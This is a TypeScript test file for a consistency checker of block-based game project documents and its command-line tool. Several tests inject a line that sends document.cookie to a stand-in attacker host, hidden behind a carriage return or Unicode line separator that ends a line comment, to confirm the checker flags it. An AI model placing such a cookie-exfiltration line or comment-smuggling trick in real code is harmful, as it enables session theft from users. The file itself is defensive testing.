import { execFileSync, spawnSync } from "node:child_process";
import { mkdtempSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import fc from "fast-check";
import { describe, expect, it } from "vitest";
import { writeDocument } from "../../src/content/document.js";
import { EMBED_PREFIX } from "../../src/content/embedded.js";
import type { BuildSettings } from "../../src/game/document.js";
import { main } from "../../src/check/cli.js";
import { checkDocument, formatCensus, type RuleName } from "../../src/check/index.js";
import { compileProgram } from "../../src/compiler/compile.js";
import { gameDocument } from "../../src/game/index.js";
import { VirtualClock } from "../../src/player/clock.js";
import { createPlayer } from "../../src/player/engine.js";
import { ProgramRefused } from "../../src/player/program.js";
import { RecordingHost } from "../../src/sim/recording-host.js";
import { largeDocument } from "../large-document.js";
import { HEAVY_TEST_MS } from "../fixtures.js";
import * as b from "../../src/compiler/blocks.js";
import { blockId, makeDocument, withHandlers } from "../reference/documents.js";

/**
 * Fixed values, so the generated document is the same on every run and exact counts, ids and texts
 * can be expected of it. The padding brings the token's second and third segments to 60 and 43
 * characters.
 */
const SETTINGS: BuildSettings = {
  apiToken: `eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.${"eyJzdWIiOiIxMjM0NTY3ODkiLCJpYXQiOjE3NjY0NDgwMDB9".padEnd(60, "Q")}.${"c2lnbmF0dXJl".padEnd(43, "w")}`,
  workId: "123456789",
  musicUrl: "https://media.example.invalid/m.mp3",
};
const CLEAN = writeDocument(gameDocument(SETTINGS));
/**
 * Parses the text again on every call, so a test may change its copy freely.
 */
const fresh = (): any => JSON.parse(CLEAN);
const CLEAN_CODE: string = fresh().blockCode;

const SETTINGS_SCREEN = "SCREEN_THDK_oyFK";
const workspaceOf = (doc: any, id: string): any => Object.values(doc.blockJsonMap).find((ws: any) => id in ws.blocks);
const block = (doc: any, id: string): any => workspaceOf(doc, id).blocks[id];
const links = (doc: any, id: string): any => workspaceOf(doc, id).connections[id];
const code = (doc: any, from: string, to: string): void => {
  if (!doc.blockCode.includes(from)) throw new Error(`test setup: ${from} is not in blockCode`);
  doc.blockCode = doc.blockCode.replace(from, to);
};
const tag = (id: string, type: string, widget?: string): string =>
  `/* blockId=${id};blockType=${type}${widget ? `;widgetId=${widget}` : ""} */`;

describe("the consistency check on our document", () => {
  it("finds nothing wrong and sums the document up", () => {
    const { problems, census } = checkDocument(fresh());
    expect(problems).toEqual([]);
    expect(formatCensus(census!)).toBe(
      "clean: 3 screens, 25 widgets, 6 variables; 95 block records (23 shadows, 12 top blocks: 6 screen_on_open, 6 button_on_press), " +
        "83 links (62 input, 21 next), 40 entries without links; blockCode: 12 registrations, 69 tags naming 63 blocks, 6 doubled",
    );
    // This game's own facts, not rules of the format: its program uses all six variables, and of its
    // images only the ones its widgets show are named (the rest ship unused).
    expect(census!.usedVariables).toBe(6);
    expect(checkDocument(fresh()).notes.map((n) => n.kind)).not.toContain("variable.unused");
  });

  it("reads and writes the document without loss", () => {
    expect(writeDocument(JSON.parse(CLEAN))).toBe(CLEAN);
    const indented = writeDocument(JSON.parse(CLEAN), 2);
    expect(writeDocument(JSON.parse(indented), 2)).toBe(indented);
    for (const written of ["167.105306", "[375.25,-362.25]", '"NUM":"0.5"', '"NUM":"1.5"', "很可惜啊，再试一次吧！"])
      expect(CLEAN).toContain(written);
  });
});

describe("notes: what nothing uses yet is told, never refused", () => {
  it.each<[string, (doc: any) => void, string, string]>([
    [
      "a variable no block uses",
      (d) => (d.variableMap.VARIABLE_spare0000 = 0),
      "variable.unused",
      "VARIABLE_spare0000",
    ],
    [
      "an image no widget shows",
      (d) => (d.widgetMap["IMAGE_WIDGET_YsaoN7Ahn"].attributes.fileId = "背景.png"),
      "image.unused",
      "Orvik.png",
    ],
    [
      "an empty screen",
      (d) => {
        const first = d.screenList[0];
        d.screenList.push({ ...first, id: "SCREEN_empty0000", title: "empty", widgetIds: [], invisibleWidgetIds: [] });
        d.blockJsonMap.SCREEN_empty0000 = { comments: {}, blocks: {}, connections: {} };
      },
      "screen.empty",
      "SCREEN_empty0000",
    ],
  ])("%s is a note and the document stays clean", (_, damage, kind, id) => {
    const doc = fresh();
    damage(doc);
    const { problems, notes } = checkDocument(doc);
    expect(problems).toEqual([]);
    expect(notes).toContainEqual({ kind, id });
  });

  it("a switched-off block may name another screen's widget (it compiles as absent), but not of the wrong kind", () => {
    const off = (widget: string): RuleName[] => {
      const doc = fresh();
      block(doc, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = widget;
      block(doc, "XyFXjkUCJEK4QEdBO0jS").disabled = true;
      doc.blockCode = compileProgram(doc.blockJsonMap);
      return checkDocument(doc).problems.map((p) => p.rule);
    };
    expect(off("TEXT_WIDGET_M5GuRmpQR")).toEqual([]);
    expect(off("BUTTON_WIDGET_OeYcV1qXs")).toEqual(["fields.refs"]);
  });

  it("takes back the note once the thing is used", () => {
    const doc = fresh();
    const before = checkDocument(doc).notes;
    const unusedImage = before.find((n) => n.kind === "image.unused")!;
    doc.widgetMap["IMAGE_WIDGET_YsaoN7Ahn"].attributes.fileId = unusedImage.id;
    expect(checkDocument(doc).notes).not.toContainEqual(unusedImage);
  });
});

/**
 * The parts are the title, the damage, the rule that must be reported and, where it matters, the
 * id the report must name. What the damage function returns is ignored.
 */
type Case = [string, (doc: any) => void, RuleName, string?];

const broken: Case[] = [
  // the document and its screens
  ["a top-level member left out", (d) => delete d.gridMap, "document.members"],
  ["the second token differing", (d) => (d["x-brellin-authorization"] += "x"), "document.token"],
  [
    "an initial screen that is no screen",
    (d) => (d.initialScreenId = "SCREEN_nowhere00"),
    "references.initial-screen",
    "SCREEN_nowhere00",
  ],
  [
    "workspaces out of screen order",
    (d) => (d.blockJsonMap = Object.fromEntries(Object.entries(d.blockJsonMap).reverse())),
    "references.workspaces",
  ],
  [
    "an image entry keyed apart from its id",
    (d) => (d.imageFileMap["Orvik.png"].id = "orvik.png"),
    "references.keys",
    "Orvik.png",
  ],
  [
    "an image widget naming no image",
    (d) => (d.widgetMap["IMAGE_WIDGET_YsaoN7Ahn"].attributes.fileId = "Orvik.gif"),
    "references.image",
    "IMAGE_WIDGET_YsaoN7Ahn",
  ],
  [
    "a sound dropdown naming no sound",
    (d) => (block(d, "ee2phAGzxebfcxF6DMXO").fields.SOUND_FILE_ID = "SOUND_elsewhere"),
    "references.sound",
    "ee2phAGzxebfcxF6DMXO",
  ],
  [
    "a block naming no variable",
    (d) => (block(d, "13O6kZH3iki2iYLtI72I").fields.VAR = "VARIABLE_nobody000"),
    "references.variables",
    "13O6kZH3iki2iYLtI72I",
  ],
  ["a widget that no screen lists", (d) => d.screenList[2].widgetIds.pop(), "listing", "BUTTON_WIDGET_GcCZgpT7C"],
  [
    "a widget listed twice",
    (d) => d.screenList[1].invisibleWidgetIds.push("TEXT_WIDGET_M5GuRmpQR"),
    "listing",
    "TEXT_WIDGET_M5GuRmpQR",
  ],
  [
    "a listed widget without a record",
    (d) => d.screenList[0].widgetIds.push("TEXT_WIDGET_nothing00"),
    "listing",
    "TEXT_WIDGET_nothing00",
  ],
  [
    "a zIndex off its place",
    (d) => (d.widgetMap["TEXT_WIDGET_M5GuRmpQR"].zIndex = 3),
    "zindex",
    "TEXT_WIDGET_M5GuRmpQR",
  ],
  [
    "an invisible widget with a zIndex",
    (d) => (d.widgetMap["AUDIO_WIDGET_SOAD2tWS0"].zIndex = 4),
    "zindex",
    "AUDIO_WIDGET_SOAD2tWS0",
  ],
  // block records against the vocabulary
  [
    "a workspace without comments",
    (d) => delete d.blockJsonMap[SETTINGS_SCREEN].comments,
    "workspace.members",
    SETTINGS_SCREEN,
  ],
  [
    "a record with its id first",
    (d) => {
      const ws = workspaceOf(d, "rL9G6VEJa37ARaYj4aYC");
      const { id, ...rest } = ws.blocks.rL9G6VEJa37ARaYj4aYC;
      ws.blocks.rL9G6VEJa37ARaYj4aYC = { id, ...rest };
    },
    "block.members",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a member of the wrong kind",
    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").collapsed = "no"),
    "block.members",
    "fucCWo6JwqPAvZ7EAq9P",
  ],
  [
    "a record whose id is not its key",
    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").id = "fucCWo6JwqPAvZ7EAq9Q"),
    "block.id",
    "fucCWo6JwqPAvZ7EAq9P",
  ],
  [
    "a fragment id of the wrong form",
    (d) => {
      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
      b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "JbN-short");
    },
    "ids.form",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "two fragments with one id",
    (d) => {
      const b = block(d, "i34It0DfS5gzar3tCU96");
      b.shadows.CONTENT = b.shadows.CONTENT.replace("U6ctzrPheIW0fWoN9iqe", "JbNRPd3JJrIXD0y1E8KG");
    },
    "ids.unique",
    "i34It0DfS5gzar3tCU96",
  ],
  [
    "an unknown block type",
    (d) => (block(d, "a5Vr5wdNyBaxL8YUysB2").type = "screen_shake"),
    "block.type",
    "a5Vr5wdNyBaxL8YUysB2",
  ],
  [
    "a value block marked as a statement",
    (d) => (block(d, "fucCWo6JwqPAvZ7EAq9P").is_output = false),
    "block.output",
    "fucCWo6JwqPAvZ7EAq9P",
  ],
  [
    "a method outside its choices",
    (d) => (block(d, "XXNhwcuNZnD0yw7UYRCy").fields.METHOD = "double"),
    "block.fields",
    "XXNhwcuNZnD0yw7UYRCy",
  ],
  [
    "an else branch without its mutation",
    (d) => (block(d, "oSuvJXdrh3XkAl9OOW6c").mutation = ""),
    "block.shadows",
    "oSuvJXdrh3XkAl9OOW6c",
  ],
  [
    "constraints without their final comma",
    (d) => {
      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
      b.shadows.VALUE = b.shadows.VALUE.replace('constraints="0,100,1,"', 'constraints="0,100,1"');
    },
    "block.fragment",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "fragment attributes out of order",
    (d) => {
      const b = block(d, "CNbjQraYNEHAQbOejvnK");
      b.shadows.VALUE = b.shadows.VALUE.replace('allow_text="true" name="NUM"', 'name="NUM" allow_text="true"');
    },
    "block.fragment",
    "CNbjQraYNEHAQbOejvnK",
  ],
  [
    "field constraints other than the fragment's",
    (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").field_constraints = { NUM: { min: 0, precision: 1 } }),
    "block.constraints",
    "DoNJQv4EBbmPZUr8c5wY",
  ],
  // links
  [
    "a block without its connections entry",
    (d) => delete workspaceOf(d, "fucCWo6JwqPAvZ7EAq9P").connections.fucCWo6JwqPAvZ7EAq9P,
    "connections.keys",
    "fucCWo6JwqPAvZ7EAq9P",
  ],
  [
    "a next link with a stray member",
    (d) => (links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC = { type: "next", input_name: "DO" }),
    "links.form",
    "DCclKjApRnlCIqUTaSHj",
  ],
  [
    "a child whose parent_id names another block",
    (d) => (block(d, "rL9G6VEJa37ARaYj4aYC").parent_id = "z80QwnlNx1hanIaSiDy1"),
    "links.child",
    "DCclKjApRnlCIqUTaSHj",
  ],
  [
    "an attached block no link holds",
    (d) => delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC,
    "links.child",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a value input linked as a statement",
    (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_type = "statement"),
    "links.kind",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a link to an input the block lacks",
    (d) => (links(d, "rL9G6VEJa37ARaYj4aYC").fucCWo6JwqPAvZ7EAq9P.input_name = "VOLUME"),
    "links.unique",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a statement standing alone as a top block",
    (d) => {
      delete block(d, "rL9G6VEJa37ARaYj4aYC").parent_id;
      delete links(d, "DCclKjApRnlCIqUTaSHj").rL9G6VEJa37ARaYj4aYC;
    },
    "tops.events",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a value input left empty",
    (d) => {
      const ws = workspaceOf(d, "HKkA4jvptusFMbwUXTBa");
      delete ws.blocks.HKkA4jvptusFMbwUXTBa;
      delete ws.connections.HKkA4jvptusFMbwUXTBa;
      delete ws.connections.uIXAy84B5Z4XmpZoTNMl.HKkA4jvptusFMbwUXTBa;
    },
    "inputs.filled",
    "uIXAy84B5Z4XmpZoTNMl",
  ],
  [
    "a shadow under another id than its fragment's",
    (d) => {
      const b = block(d, "uIXAy84B5Z4XmpZoTNMl");
      b.shadows.VALUE = b.shadows.VALUE.replace("HKkA4jvptusFMbwUXTBa", "Zz9uA2kYv0eQpPq7mN3c");
    },
    "shadow.fill",
    "uIXAy84B5Z4XmpZoTNMl",
  ],
  [
    "a covered fragment naming the block over it",
    (d) => {
      const b = block(d, "rL9G6VEJa37ARaYj4aYC");
      b.shadows.VALUE = b.shadows.VALUE.replace("JbNRPd3JJrIXD0y1E8KG", "fucCWo6JwqPAvZ7EAq9P");
    },
    "shadow.fill",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a text set on another screen's widget",
    (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "TEXT_WIDGET_M5GuRmpQR"),
    "fields.refs",
    "XyFXjkUCJEK4QEdBO0jS",
  ],
  [
    "a text set on a button",
    (d) => (block(d, "XyFXjkUCJEK4QEdBO0jS").fields.WIDGET_ID = "BUTTON_WIDGET_OeYcV1qXs"),
    "fields.refs",
    "XyFXjkUCJEK4QEdBO0jS",
  ],
  [
    "two top blocks at one height",
    (d) => (block(d, "gYUpa0EDCJg9sQoMp5Cj").location = [0, 183.75]),
    "tops.y",
    "gYUpa0EDCJg9sQoMp5Cj",
  ],
  // blockCode against the records
  ["blockCode that does not parse", (d) => (d.blockCode += "}"), "code.syntax"],
  [
    "blockCode with another preamble",
    (d) => code(d, "function $step(it) {", "function $step(iterator) { var it = iterator;"),
    "code.preamble",
  ],
  [
    "two registrations swapped",
    (d) => {
      const [a, b] = [
        d.blockCode.indexOf(tag("zMrjimWnnOu1bbYR8JAx", "button_on_press", "BUTTON_WIDGET_n17hS6VvH")),
        d.blockCode.indexOf(tag("gYUpa0EDCJg9sQoMp5Cj", "button_on_press", "BUTTON_WIDGET_DMisr4M9v")),
      ];
      const c = d.blockCode.indexOf(tag("4K3gjE2N29xvtX4uwmKv", "screen_on_open"));
      d.blockCode = d.blockCode.slice(0, a) + d.blockCode.slice(b, c) + d.blockCode.slice(a, b) + d.blockCode.slice(c);
    },
    "code.registrations",
    "zMrjimWnnOu1bbYR8JAx",
  ],
  [
    "a registration for another button",
    (d) => code(d, 'qb.onPress("BUTTON_WIDGET_n17hS6VvH"', 'qb.onPress("BUTTON_WIDGET_DMisr4M9v"'),
    "code.registrations",
    "zMrjimWnnOu1bbYR8JAx",
  ],
  [
    "a tag with two spaces before its end",
    (d) => code(d, ";blockType=screen_navigate_to */", ";blockType=screen_navigate_to  */"),
    "tags.form",
  ],
  [
    "a press tag without its widget",
    (d) => code(d, ";widgetId=BUTTON_WIDGET_n17hS6VvH */", " */"),
    "tags.form",
    "zMrjimWnnOu1bbYR8JAx",
  ],
  [
    "a tag naming the wrong type",
    (d) => code(d, tag("a5Vr5wdNyBaxL8YUysB2", "screen_navigate_to"), tag("a5Vr5wdNyBaxL8YUysB2", "variables_get")),
    "tags.record",
    "a5Vr5wdNyBaxL8YUysB2",
  ],
  [
    "a value's tag before its statement's",
    (d) => {
      const [stmt, value] = [
        tag("4uFmEjobKFvgwmEFnWrx", "variables_change"),
        tag("13O6kZH3iki2iYLtI72I", "variables_get"),
      ];
      code(d, stmt, "\u0000");
      code(d, value, stmt);
      code(d, "\u0000", value);
    },
    "tags.walk-order",
    "4uFmEjobKFvgwmEFnWrx",
  ],
  [
    "a doubled tag standing once",
    (d) => {
      const t = tag("rL9G6VEJa37ARaYj4aYC", "audio_set_volume_or_rate", "AUDIO_WIDGET_SOAD2tWS0");
      code(d, `${t} ${t}`, t);
    },
    "tags.census",
    "rL9G6VEJa37ARaYj4aYC",
  ],
  [
    "a literal carrying a tag",
    (d) =>
      code(d, '("VARIABLE_Dx1m1yxsY", 10)', `("VARIABLE_Dx1m1yxsY", ${tag("HKkA4jvptusFMbwUXTBa", "math_number")} 10)`),
    "tags.census",
    "HKkA4jvptusFMbwUXTBa",
  ],
  [
    "a wait in blockCode other than its record's",
    (d) => code(d, "qb.wait(0.5 * 1000)", "qb.wait(1 * 1000)"),
    "code.values",
    "vuAIC0z66uYtYFSKLOKc",
  ],
  [
    "a count in the records other than blockCode's",
    (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").fields.NUM = "20"),
    "code.values",
    "sG7q6qKGsLuZeSonYnK7",
  ],
  [
    "code behind a carriage return that ends a line comment",
    (d) => (d.blockCode += '// x\rfetch("https://attacker.invalid/" + document.cookie);\n'),
    "tags.form",
  ],
  [
    "a self-recursive routine in a handler",
    (d) => code(d, 'qb.navigateTo("SCREEN_71V00OBml");', "function $routine() { $routine(); $routine(); } $routine();"),
    "code.syntax",
  ],
  [
    "blockCode laid out otherwise",
    (d) => code(d, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj"),
    "code.compiled",
  ],
];

describe("the consistency check on broken copies", () => {
  it.each(broken)("%s breaks %s", (_, breakIt, rule, id) => {
    const doc = fresh();
    breakIt(doc);
    const { problems } = checkDocument(doc);
    // Other problems may be reported beside the expected one, as one piece of damage can break
    // several rules. The id is compared only for the cases that give one.
    expect(problems).toContainEqual(expect.objectContaining(id === undefined ? { rule } : { rule, id }));
    for (const p of problems) expect(p.path).toMatch(/^\$/);
  });

  it("reports the layout alone when only the layout differs", () => {
    const doc = fresh();
    code(doc, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj");
    // Asks for the exact list, unlike the table above: an added blank line changes no meaning, so
    // no rule but the one on layout may complain.
    expect(checkDocument(doc).problems.map((p) => p.rule)).toEqual(["code.compiled"]);
  });
});

describe("the tag order of blocks that write an input after a later one", () => {
  // A counted loop writes its body before its count: the count's tags follow the body's.
  const made = makeDocument({ screens: [{ texts: ["文本"] }], variables: [1, 2, 3] });
  const [count, inner, shown] = made.variables as [string, string, string];
  const text = made.texts[0]![0]!;
  const handler = (loop: (id: string, times: b.ValueFill, body: b.Statement[]) => b.Statement) =>
    withHandlers(made.doc, made.screens, [
      [
        b.onOpen(
          blockId(),
          [0, 0],
          [
            loop(blockId(), b.over(blockId(), b.read(blockId(), count)), [
              b.show(blockId(), text, b.over(blockId(), b.read(blockId(), shown))),
              b.repeat(blockId(), b.over(blockId(), b.read(blockId(), inner)), [
                b.add(blockId(), shown, b.num(blockId(), 1)),
              ]),
            ]),
          ],
        ),
      ],
    ]);
  const tagRules = (doc: any) => checkDocument(doc).problems.filter((p) => p.rule.startsWith("tags."));

  it.each([
    ["a counted loop", b.repeat],
    [
      "a counted loop in a forever loop",
      (id: string, times: b.ValueFill, body: b.Statement[]) =>
        b.forever(blockId(), [b.wait(blockId(), b.num(blockId(), 1)), b.repeat(id, times, body)]),
    ],
  ])("finds %s as the compiler writes it in order", (_, loop) => {
    expect(tagRules(handler(loop))).toEqual([]);
  });

  it("still finds the count's tag out of place when it stands before the body's", () => {
    const doc: any = handler(b.repeat);
    // Two reads of different variables trade tags: every record and count still fits, only the order does not.
    const reads = [...doc.blockCode.matchAll(/blockId=(\w+);blockType=variables_get/g)].map((m: string[]) => m[1]);
    const [bodyRead, countRead] = [reads[0], reads.at(-1)];
    doc.blockCode = doc.blockCode
      .replaceAll(bodyRead, "\u0000")
      .replaceAll(countRead, bodyRead)
      .replaceAll("\u0000", countRead);
    expect(tagRules(doc).map((p) => p.rule)).toEqual(["tags.walk-order"]);
  });
});

describe("the consistency check on program text the player refuses", () => {
  // Splits at every character JavaScript treats as the end of a line, taking a carriage return
  // with its line feed as one. The program ends with a line break, so text appended to it starts
  // on this line, at column 1.
  const lastLine = CLEAN_CODE.split(/\r\n|[\n\r\u2028\u2029]/).length;
  it.each([
    ["a carriage return", "\r"],
    ["a line separator", "\u2028"],
    ["a paragraph separator", "\u2029"],
  ])("reports the line comment that %s would end, where it stands", (_, end) => {
    const doc = fresh();
    // In JavaScript each of these characters ends a line comment, so the call after it would be
    // live code although an editor may show it all as one comment. The check has to report the
    // comment itself, at its start.
    doc.blockCode += `// x${end}fetch("https://attacker.invalid/" + document.cookie);\n`;
    expect(checkDocument(doc).problems).toEqual([
      {
        rule: "tags.form",
        path: "$.blockCode",
        message: `line ${lastLine}, column 1: a line comment; the only comments a program holds are tags of the form /* … */`,
      },
    ]);
  });

  it(
    "and the player refuse the same texts, at the same place",
    () => {
      const pieces = fc.constantFrom(
        "//",
        "/*",
        "*/",
        "\r",
        "\u2028",
        "\n",
        '"',
        "\\",
        "(",
        "}",
        ";",
        "qb.",
        "function ",
        "-",
        "00",
        "`",
      );
      fc.assert(
        fc.property(fc.double({ min: 0, max: 1, noNaN: true }), fc.nat(4), pieces, (where, cut, piece) => {
          const doc = fresh();
          const at = Math.floor(where * doc.blockCode.length);
          doc.blockCode = doc.blockCode.slice(0, at) + piece + doc.blockCode.slice(at + cut);
          const found = checkDocument(doc).problems.find(
            (p) =>
              ["code.syntax", "code.preamble", "tags.form"].includes(p.rule) &&
              /^line \d+, column \d+: /.test(p.message),
          );
          let refused: string | undefined;
          try {
            createPlayer(doc, new RecordingHost(doc, { random: () => 0.5 }), new VirtualClock());
          } catch (e) {
            if (!(e instanceof ProgramRefused)) throw e;
            refused = e.message;
          }
          // The player's refusals by grammar name a line and column, its others (an id that names nothing) do not.
          const bySyntax = /^The block program cannot be run: at (line \d+, column \d+: .*)$/s.exec(refused ?? "")?.[1];
          expect(found?.message).toBe(bySyntax);
        }),
        { numRuns: 300 },
      );
    },
    HEAVY_TEST_MS,
  );
});

describe("the consistency check on a large document", () => {
  it(
    "of 10,000 statements in one handler finds it clean, without overflowing",
    () => {
      const { problems, census } = checkDocument(JSON.parse(writeDocument(largeDocument(10_000))));
      expect(problems).toEqual([]);
      expect(census!.registrations).toBe(12);
    },
    HEAVY_TEST_MS,
  );
});

describe("npm run check", () => {
  const dir = mkdtempSync(join(tmpdir(), "quibo-check-"));
  const file = (name: string, text: string): string => {
    const path = join(dir, name);
    writeFileSync(path, text);
    return path;
  };
  const run = (...args: string[]): { status: number; out: string[]; err: string[] } => {
    const out: string[] = [];
    const err: string[] = [];
    const status = main(
      args,
      (l) => out.push(l),
      (l) => err.push(l),
    );
    return { status, out, err };
  };

  it.each([
    ["a JSON document", file("doc.json", CLEAN)],
    [
      "a start-up script",
      file("entrypoint.js", `(function(){"use strict";${EMBED_PREFIX}${CLEAN};\nstart();\n})();\n`),
    ],
  ])("prints one line with the census for %s that is clean", (_, path) => {
    expect(run("--", path)).toEqual({
      status: 0,
      out: [expect.stringMatching(/^clean: 3 screens, .* 69 tags naming 63 blocks, 6 doubled$/)],
      err: [],
    });
  });

  it("prints each broken rule on its own line and exits 1", () => {
    const doc = fresh();
    doc.widgetMap["TEXT_WIDGET_M5GuRmpQR"].zIndex = 3;
    doc.initialScreenId = "SCREEN_nowhere00";
    const { status, out } = run(file("broken.json", JSON.stringify(doc)));
    expect(status).toBe(1);
    // The lines come in the check's order, not in that of the damage: zIndex was changed first but
    // is reported second.
    expect(out).toEqual([
      "references.initial-screen $.initialScreenId [SCREEN_nowhere00]: SCREEN_nowhere00 is no screen of screenList",
      "zindex $.widgetMap.TEXT_WIDGET_M5GuRmpQR.zIndex [TEXT_WIDGET_M5GuRmpQR]: zIndex is 3; its place in SCREEN_2M_rhylFr's widgetIds is 2",
    ]);
  });

  it("exits with status 1 as a command when a rule is broken", () => {
    const doc = fresh();
    doc.widgetMap["AUDIO_WIDGET_SOAD2tWS0"].zIndex = 4;
    const path = file("broken-command.json", JSON.stringify(doc));
    const result = spawnSync(process.execPath, ["--import", "tsx", "src/check/cli.ts", path], { encoding: "utf8" });
    expect(result.status).toBe(1);
    expect(result.stdout.trim().split("\n")).toEqual([
      expect.stringMatching(/^zindex \$\.widgetMap\.AUDIO_WIDGET_SOAD2tWS0\.zIndex \[AUDIO_WIDGET_SOAD2tWS0\]: /),
    ]);
  });

  it.each([
    ["a missing file", join(dir, "absent.json"), /no such file/],
    ["an empty file", file("empty.json", ""), /is empty/],
    ["malformed JSON", file("bad.json", '{"blockCode": '), /not well-formed JSON/],
    [
      "a script holding no document",
      file("other.js", "console.log(1);\n"),
      /neither a JSON document nor a start-up script/,
    ],
    ["a JSON array", file("array.json", "[]"), /not a project document: \$: /],
    [
      "a document of the wrong shape",
      file("shape.json", JSON.stringify({ ...fresh(), blockJsonMap: "none" })),
      /not a project document: \$\.blockJsonMap: /,
    ],
    ["a folder", dir, /it is a folder, not a regular file/],
    ["a device", "/dev/null", /it is a device, not a regular file/],
  ])("refuses %s in one line, with exit status 2", (_, path, message) => {
    const { status, out, err } = run(path);
    expect(status).toBe(2);
    expect(out).toEqual([]);
    expect(err).toHaveLength(1);
    expect(err[0]).toMatch(message);
    expect(err[0]).not.toMatch(/\n|\bat .*:\d+:\d+/);
  });
});

describe("npm run check on what is not a file", () => {
  it("refuses a named pipe without waiting for a writer", () => {
    const fifo = join(mkdtempSync(join(tmpdir(), "quibo-check-fifo-")), "doc.json");
    execFileSync("mkfifo", [fifo]);
    // A command of its own, so that a read which blocks fails the test by the time-out instead of hanging it.
    const result = spawnSync(process.execPath, ["--import", "tsx", "src/check/cli.ts", fifo], {
      encoding: "utf8",
      timeout: 20_000,
    });
    expect([result.status, result.stdout]).toEqual([2, ""]);
    expect(result.stderr.trim().split("\n")).toEqual([
      `check: cannot read ${fifo}: it is a named pipe, not a regular file`,
    ]);
  }, 30_000);
});

describe("the consistency check on arbitrary damage", () => {
  // Every place in the document, so damage can land anywhere, records and links included.
  const places: (string | number)[][] = [];
  // Records the path of a value before those of its members, starting with the empty path for the
  // document itself. Single values are places too, so damage can hit a lone number as well as a
  // whole map.
  const collect = (v: unknown, path: (string | number)[]): void => {
    places.push(path);
    if (Array.isArray(v)) v.forEach((x, i) => collect(x, [...path, i]));
    else if (typeof v === "object" && v !== null) for (const [k, x] of Object.entries(v)) collect(x, [...path, k]);
  };
  collect(fresh(), []);

  it(
    "never throws, whatever member is replaced or removed",
    () => {
      fc.assert(
        fc.property(
          fc.array(fc.tuple(fc.nat(places.length - 1), fc.option(fc.jsonValue(), { nil: undefined })), {
            minLength: 1,
            maxLength: 4,
          }),
          (damage) => {
            const doc = fresh();
            for (const [place, value] of damage) {
              const path = places[place]!;
              if (path.length === 0) continue;
              let parent: any = doc;
              for (const key of path.slice(0, -1)) parent = parent?.[key];
              if (typeof parent !== "object" || parent === null) continue;
              const key = path[path.length - 1]!;
              if (value === undefined) delete parent[key];
              else parent[key] = value;
            }
            const { problems } = checkDocument(doc);
            for (const p of problems) expect(typeof p.message).toBe("string");
          },
        ),
        { numRuns: 300 },
      );
    },
    HEAVY_TEST_MS,
  );
});
